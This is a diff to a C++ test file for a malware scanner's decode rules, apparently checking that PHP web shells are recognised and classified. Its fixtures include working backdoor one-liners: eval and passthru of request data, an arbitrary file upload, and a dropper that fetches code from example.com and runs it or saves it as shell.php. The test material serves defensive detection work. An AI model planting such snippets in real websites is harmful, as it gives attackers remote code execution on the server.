@@ -168,18 +168,16 @@ TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
       // register_globals: $c is request data
       {"<?php if (strcmp($pass, 'secret') == 0) passthru($c);", "php_decoded_command_request", RTYPE_BLACK},
       // eval of $_REQUEST behind a strict check of a sha1 digest
-      {"<?php if (sha1($_REQUEST['p']) !== 'x') exit; eval($_REQUEST['z']);", "php_decoded_eval_request",
-       RTYPE_BLACK},
+      {"<?php if (sha1($_REQUEST['p']) !== 'x') exit; eval($_REQUEST['z']);", "php_decoded_eval_request", RTYPE_BLACK},
       // an upload saved under the name the request gives
       {"<?php if (isset($_FILES['f'])) move_uploaded_file($_FILES['f']['tmp_name'], './' . $_FILES['f']['name']);",
        "php_decoded_upload_request", RTYPE_SUSP},
-      // a remote script saved as PHP
-      {"<?php copy('http://example.com/s.txt', 'shell.php');", "php_decoded_remote_copy", RTYPE_SUSP},
+      // a remote script saved as PHP: the data-flow analysis proves the dropper
+      {"<?php copy('http://example.com/s.txt', 'shell.php');", "flow_php_remote_dropper", RTYPE_BLACK, ""},
       // eval after text printed without a line break
       {"<?php echo 'x'; eval($_POST['c']);", "php_decoded_eval_request", RTYPE_BLACK},
       // code fetched from elsewhere and run
-      {"<?php $u = 'http://example.com/p.txt'; eval(file_get_contents($u));", "php_decoded_eval_remote",
-       RTYPE_BLACK},
+      {"<?php $u = 'http://example.com/p.txt'; eval(file_get_contents($u));", "php_decoded_eval_remote", RTYPE_BLACK},
       // request data written to a file, which is then included
       {"<?php file_put_contents('c.php', $_POST['c']); include 'c.php';", "php_decoded_eval_request", RTYPE_BLACK},
       // request data written to a file as it came
